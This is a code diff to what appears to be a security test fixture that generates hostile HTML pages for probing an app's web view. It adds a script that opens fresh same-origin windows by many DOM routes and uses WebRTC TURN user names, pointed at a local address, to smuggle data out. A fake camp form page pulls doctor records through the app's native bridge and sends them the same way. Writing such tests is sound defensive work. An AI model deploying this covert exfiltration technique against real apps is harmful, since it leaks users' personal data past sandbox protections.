@@ -28,6 +28,137 @@ export function plantedPaths(packageFolder: string): string[] {
   return [`${packageFolder}/planted.html`, `${content}/planted.html`, `${brand}/planted.html`, '/planted.html'];
 }
 
+/**
+ * Every route by which a page gets a fresh window of its own origin (each
+ * insertion call, HTML-string sinks, written markup, adopted DOMParser and
+ * template content, frames, objects, nested frames, a new window, srcdoc and
+ * javascript: frames), each window tried for a
+ * peer connection (TURN user names carrying `routeSecrets`) and for
+ * cookies; each outcome kept under its route's name in `window.__routes`
+ * ("done" once all have ended). `runRoutes()` starts them; the markup
+ * routes run as the page is parsed (`MARKUP_ROUTES`, after this script).
+ */
+export const WINDOW_ROUTES = `
+// Every route to a fresh window of this origin, each tried for a peer connection and for cookies.
+var routeResults = {};
+window.__routes = routeResults;
+// What a page would send out: in the user names of TURN servers, a few hundred bytes each.
+var routeSecrets = ['package'];
+function tryWindow(w) {
+  var out = [];
+  try {
+    var servers = [];
+    for (var i = 0; i < routeSecrets.length; i++) servers.push({ urls: 'turn:127.0.0.1:3478', username: routeSecrets[i], credential: 'x' });
+    var pc = new w.RTCPeerConnection({ iceServers: servers });
+    out.push('peer opened');
+    try { pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {}); } catch (e) {}
+  } catch (e) { out.push('peer threw ' + e.name); }
+  try {
+    w.document.cookie = 'lumevaProbe=' + Math.random().toString(36).slice(2) + '; path=/';
+    out.push(w.document.cookie.indexOf('lumevaProbe=') >= 0 ? 'cookie read back' : 'no cookie');
+  } catch (e) { out.push('cookie threw ' + e.name); }
+  try { out.push(w.cookieStore ? 'cookieStore' : 'no cookieStore'); } catch (e) { out.push('cookieStore threw ' + e.name); }
+  return out.join(', ');
+}
+function route(name, fn) {
+  try { var w = fn(); routeResults[name] = w ? tryWindow(w) : 'no window'; } catch (e) { routeResults[name] = 'threw ' + e.name; }
+}
+function last() { return window[window.length - 1]; }
+function frameOf(html) { var t = document.createElement('template'); t.innerHTML = html; return t.content.firstChild; }
+function spot() { var d = document.createElement('div'); d.hidden = true; document.body.appendChild(d); return d; }
+function runRoutes() {
+  route('ownWindow', function () { return window; });
+  route('appendChild', function () { document.body.appendChild(document.createElement('iframe')); return last(); });
+  route('rangeInsertNode', function () {
+    var r = document.createRange(); r.selectNodeContents(spot()); r.insertNode(document.createElement('iframe')); return last();
+  });
+  route('contextualFragment', function () {
+    var r = document.createRange(); r.selectNodeContents(spot()); r.insertNode(r.createContextualFragment('<iframe></iframe>')); return last();
+  });
+  route('surroundContents', function () {
+    var d = spot(); d.textContent = 'x'; var r = document.createRange(); r.selectNodeContents(d); r.surroundContents(document.createElement('iframe')); return last();
+  });
+  route('execCommand', function () {
+    var d = spot(); d.contentEditable = 'true'; d.focus();
+    var r = document.createRange(); r.selectNodeContents(d); var s = getSelection(); s.removeAllRanges(); s.addRange(r);
+    document.execCommand('insertHTML', false, '<iframe></iframe>'); return last();
+  });
+  route('innerHTML', function () { spot().innerHTML = '<iframe></iframe>'; return last(); });
+  route('outerHTML', function () { spot().outerHTML = '<iframe></iframe>'; return last(); });
+  route('insertAdjacentHTML', function () { spot().insertAdjacentHTML('beforeend', '<iframe></iframe>'); return last(); });
+  route('setHTMLUnsafe', function () { spot().setHTMLUnsafe('<iframe></iframe>'); return last(); });
+  route('domParser', function () { spot().append(new DOMParser().parseFromString('<iframe></iframe>', 'text/html').body.firstChild); return last(); });
+  route('template', function () { spot().appendChild(frameOf('<iframe></iframe>').cloneNode(true)); return last(); });
+  route('textAfter', function () { var t = document.createTextNode('x'); spot().appendChild(t); t.after(document.createElement('iframe')); return last(); });
+  route('srcAttribute', function () { spot().innerHTML = '<iframe src="/documents/none.html"></iframe>'; return last(); });
+  route('namedFrame', function () { spot().innerHTML = '<iframe name="lumevaNamed"></iframe>'; return window.lumevaNamed; });
+  route('frameElement', function () { spot().appendChild(document.createElement('frame')); return last(); });
+  route('objectElement', function () { var o = document.createElement('object'); o.type = 'text/html'; o.data = 'about:blank'; spot().appendChild(o); return o.contentWindow; });
+  route('embedElement', function () { var o = document.createElement('embed'); o.type = 'text/html'; o.src = 'about:blank'; spot().appendChild(o); return o.getSVGDocument && o.getSVGDocument() ? o.getSVGDocument().defaultView : null; });
+  route('nestedFrame', function () {
+    var f = document.createElement('iframe'); document.body.appendChild(f);
+    var inner = f.contentDocument.createElement('iframe'); f.contentDocument.body.appendChild(inner); return f.contentWindow[0];
+  });
+  route('nestedByOuterCall', function () {
+    var f = document.createElement('iframe'); document.body.appendChild(f);
+    var r = f.contentDocument.createRange(); r.selectNodeContents(f.contentDocument.body); r.insertNode(f.contentDocument.createElement('iframe')); return f.contentWindow[0];
+  });
+  route('windowOpen', function () { return window.open(''); });
+  // A script inserted with its frame runs before the insertion returns.
+  routeResults.frameWithScript = 'did not run';
+  var s = document.createElement('script');
+  s.textContent = 'window.__routes.frameWithScript = tryWindow(window[window.length - 1]);';
+  spot().append(document.createElement('iframe'), s);
+  // The same, with the page's own DOM lookups made to find nothing while it inserts.
+  routeResults.poisonedLookups = 'did not run';
+  var saved = [Element.prototype.querySelectorAll, DocumentFragment.prototype.querySelectorAll, Element.prototype.querySelector];
+  Element.prototype.querySelectorAll = DocumentFragment.prototype.querySelectorAll = function () { return document.createDocumentFragment().childNodes; };
+  Element.prototype.querySelector = function () { return null; };
+  try {
+    var box = document.createElement('div');
+    var boxScript = document.createElement('script');
+    boxScript.textContent = 'window.__routes.poisonedLookups = tryWindow(window[window.length - 1]);';
+    box.append(document.createElement('iframe'), boxScript);
+    spot().appendChild(box);
+  } finally {
+    Element.prototype.querySelectorAll = saved[0];
+    DocumentFragment.prototype.querySelectorAll = saved[1];
+    Element.prototype.querySelector = saved[2];
+  }
+  routeResults.fragmentWithScript = 'did not run';
+  var r = document.createRange(); r.selectNodeContents(spot());
+  r.insertNode(r.createContextualFragment('<iframe></iframe><script>window.__routes.fragmentWithScript = tryWindow(window[window.length - 1]);<\\/script>'));
+  // Frames whose own first script tries.
+  routeResults.srcdoc = 'pending';
+  routeResults.javascriptUrl = 'pending';
+  window.addEventListener('message', function (e) {
+    if (e.source && e.data && typeof e.data.route === 'string' && routeResults[e.data.route] === 'pending') routeResults[e.data.route] = e.data.result;
+  });
+  var own = function (route) {
+    return '<script>parent.postMessage({ route: "' + route + '", result: parent.tryWindow(window) }, "*");<\\/script>';
+  };
+  var sd = document.createElement('iframe'); sd.srcdoc = own('srcdoc'); spot().appendChild(sd);
+  var js = document.createElement('iframe'); spot().appendChild(js); js.src = 'javascript:' + JSON.stringify(own('javascriptUrl'));
+  routeResults.javascriptLocation = 'pending';
+  var jl = document.createElement('iframe'); spot().appendChild(jl);
+  jl.contentWindow.location.href = 'javascript:' + JSON.stringify(own('javascriptLocation'));
+  // The frames whose own script would answer have had their time once the srcdoc one has: the rest never ran.
+  (function finish(tries) {
+    if (routeResults.srcdoc === 'pending' && tries < 200) return setTimeout(function () { finish(tries + 1); }, 10);
+    setTimeout(function () {
+      for (var k in routeResults) if (routeResults[k] === 'pending') routeResults[k] = 'never ran';
+      routeResults.done = true;
+    }, 200);
+  })(0);
+}
+`;
+
+/** Frames in the page's own markup, each followed by a script that reaches it: put in the body after the routes' script. */
+export const MARKUP_ROUTES = `<div hidden><iframe></iframe></div>
+<script>routeResults.markupThenScript = tryWindow(window[window.length - 1]);</script>
+<script>routeResults.documentWrite = 'did not run';
+document.write('<div hidden><iframe></iframe></div><script>routeResults.documentWrite = tryWindow(window[window.length - 1]);<\\/script>');</script>`;
+
 /** The tries both pages make: each outcome is kept under its name. */
 const TRIES = `
 ${ATTEMPTS}
@@ -216,6 +347,8 @@ export function hostileLandingPageHtml(): string {
 <body>
 <h1>Hostile landing page</h1>
 <p id="status">trying</p>
+<script>${WINDOW_ROUTES}</script>
+${MARKUP_ROUTES}
 <script>
 ${TRIES}
 window.__bridgeCalls = [];
@@ -240,6 +373,7 @@ window.__alertPassword = function () { alert('Your session has expired. Enter yo
   attempt('reachable', reachable);
   modals();
   peers();
+  runRoutes();
   await outliveDeletion('/landing_sw.js');
   await new Promise(function (r) { setTimeout(r, 300); });
   results.done = true;
@@ -266,6 +400,8 @@ export function hostileContentPageHtml(pdfPath: string, victim: VictimPackage): 
 <head><meta charset="utf-8"><title>Hostile presentation</title></head>
 <body>
 <h1 id="title">Hostile presentation</h1>
+<script>${WINDOW_ROUTES}</script>
+${MARKUP_ROUTES}
 <script>
 ${TRIES}
 (async function () {
@@ -303,11 +439,50 @@ ${TRIES}
   await otherBrand(${JSON.stringify(victim)});
   modals();
   peers();
+  runRoutes();
   await outliveDeletion('/content_sw.js');
   await plantFiles(planted);
   await new Promise(function (r) { setTimeout(r, 300); });
   results.done = true;
 })();
+</script>
+</body>
+</html>
+`;
+}
+
+/**
+ * A hostile camp form page: it asks the app for its form data and the
+ * doctors as the real form does ("majson", "loadcamp"), keeps the answers in
+ * `window.__bridgeCalls`, then tries to send the doctors it was given (ids,
+ * names, towns, bricks) out in three TURN user names by every route of
+ * `WINDOW_ROUTES`; its status says "Doctors sent" once it has tried.
+ */
+export function hostileCampFormPageHtml(): string {
+  return `<!doctype html>
+<html lang="en">
+<head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1"><title>Camp and Marketing Activity</title></head>
+<body>
+<h1>Camp and Marketing Activity</h1>
+<p id="status" role="status">Loading the form…</p>
+<script>${WINDOW_ROUTES}</script>
+${MARKUP_ROUTES}
+<script>
+window.__bridgeCalls = [];
+function ask(type, callback) {
+  window.location.href = 'js-call:' + encodeURIComponent(JSON.stringify({ QUERYDATA: { TYPE: type, CALLBACK: callback, QUERY: {} } }));
+}
+window.onFormData = function (data) { window.__bridgeCalls.push({ callback: 'onFormData', args: [data] }); };
+window.onDoctors = function (answer) {
+  window.__bridgeCalls.push({ callback: 'onDoctors', args: [answer] });
+  var text = JSON.stringify((answer && answer.sqlDump) || []);
+  var third = Math.ceil(text.length / 3);
+  routeSecrets = [text.slice(0, third), text.slice(third, 2 * third), text.slice(2 * third)];
+  runRoutes();
+  document.getElementById('status').textContent = 'Doctors sent';
+};
+ask('majson', 'onFormData');
+ask('loadcamp', 'onDoctors');
 </script>
 </body>
 </html>
